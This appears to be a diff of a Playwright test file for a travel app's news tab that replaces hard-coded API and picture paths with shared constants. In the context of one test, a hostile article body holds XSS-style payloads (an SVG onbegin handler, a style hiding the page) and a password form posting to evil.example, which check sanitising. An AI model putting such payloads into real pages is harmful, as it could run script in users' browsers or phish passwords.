@@ -4,6 +4,7 @@
 import type { Page, Route } from '@playwright/test'
 import { expect, test } from './fixtures'
 import { SEED_ARTICLES } from '../server/travel/newsSeed'
+import { ENDPOINTS, PICTURE_PATH } from '../src/contract/paths'
 
 const tab = (page: Page) => page.locator('[data-tab="jtzx"]')
 const rows = (page: Page) => tab(page).locator('[data-news]')
@@ -19,7 +20,7 @@ declare global {
 function listRequests(page: Page): number[] {
   const asked: number[] = []
   page.on('request', (r) => {
-    if (!r.url().endsWith('/travel/app/common/api')) return
+    if (!r.url().endsWith(ENDPOINTS.travel)) return
     const form = new URLSearchParams(r.postData() ?? '')
     if (form.get('type') === 'REQ_NEWS_LIST') asked.push((JSON.parse(form.get('jsonStr')!) as { pageNo: number }).pageNo)
   })
@@ -38,7 +39,7 @@ test('the banner shows four news pictures from the picture service with their ca
   const pics = tab(app).locator('[data-banner] img')
   await expect(pics).toHaveCount(4)
   await expect.poll(() => pics.evaluateAll((imgs) => (imgs as HTMLImageElement[]).every((i) => i.complete && i.naturalWidth > 0))).toBe(true)
-  expect(await pics.first().getAttribute('src')).toMatch(new RegExp('^' + standIn.url + '/travel/app/pic/showPic\\?id='))
+  expect(await pics.first().getAttribute('src')).toMatch(new RegExp('^' + standIn.url + PICTURE_PATH + '\\?id='))
   await expect(tab(app).locator('[data-test="banner-caption"]')).toHaveText('地铁3号线一期12月28日开通初期运营')
   // The banner has its width once the tab shows, though it was built while hidden.
   expect(await pics.first().evaluate((i) => i.getBoundingClientRect().width)).toBeGreaterThan(300)
@@ -76,7 +77,7 @@ test('an article opens with its pictures from the picture service, and a swipe t
   await expect(article(app).locator('[data-test="article-title"]')).toHaveText(a.title)
   await expect(article(app).locator('[data-test="article-date"]')).toHaveText('2026-12-21')
   const img = article(app).locator('[data-test="article-body"] img')
-  await expect(img).toHaveAttribute('src', `${standIn.url}/travel/app/pic/showPic?id=news-pic-platform`)
+  await expect(img).toHaveAttribute('src', `${standIn.url}${PICTURE_PATH}?id=news-pic-platform`)
   await expect.poll(() => img.evaluate((i) => (i as HTMLImageElement).complete && (i as HTMLImageElement).naturalWidth > 0)).toBe(true)
 
   await expect.poll(() => article(app).evaluate((el) => el.getAnimations().length)).toBe(0)
@@ -99,7 +100,7 @@ test('a hostile article body shows its text, pictures and links, and nothing in 
     '<svg><animate onbegin="window.__ran=6" attributeName="x" dur="1s"/></svg>' +
     '<style>body{display:none}</style>' +
     '<form action="https://evil.example/"><input name="password"><button>登录</button></form>'
-  await app.route('**/travel/app/common/api', async (route: Route) => {
+  await app.route('**' + ENDPOINTS.travel, async (route: Route) => {
     const form = new URLSearchParams(route.request().postData() ?? '')
     if (form.get('type') !== 'REQ_NEWS_DETAIL') return route.continue()
     const entityJson = JSON.stringify({ id: 'x', title: '测试资讯', createTime: '2026-12-20 08:00:00', news: body })
@@ -110,9 +111,9 @@ test('a hostile article body shows its text, pictures and links, and nothing in 
   const shown = article(app).locator('[data-test="article-body"]')
   await expect(shown).toContainText('正文加粗')
   await expect(shown.locator('strong')).toHaveText('加粗')
-  const good = shown.locator(`img[src="${standIn.url}/travel/app/pic/showPic?id=news-pic-snow"]`)
+  const good = shown.locator(`img[src="${standIn.url}${PICTURE_PATH}?id=news-pic-snow"]`)
   await expect.poll(() => good.evaluate((i) => (i as HTMLImageElement).complete && (i as HTMLImageElement).naturalWidth > 0)).toBe(true)
-  await expect(shown.locator('a', { hasText: '好链接' })).toHaveAttribute('href', `${standIn.url}/travel/app/pic/showPic?id=news-pic-snow`)
+  await expect(shown.locator('a', { hasText: '好链接' })).toHaveAttribute('href', `${standIn.url}${PICTURE_PATH}?id=news-pic-snow`)
   // The broken picture has had its chance to fail; the bad link is tapped.
   await app.waitForTimeout(500)
   await shown.locator('a', { hasText: '坏链接' }).click()
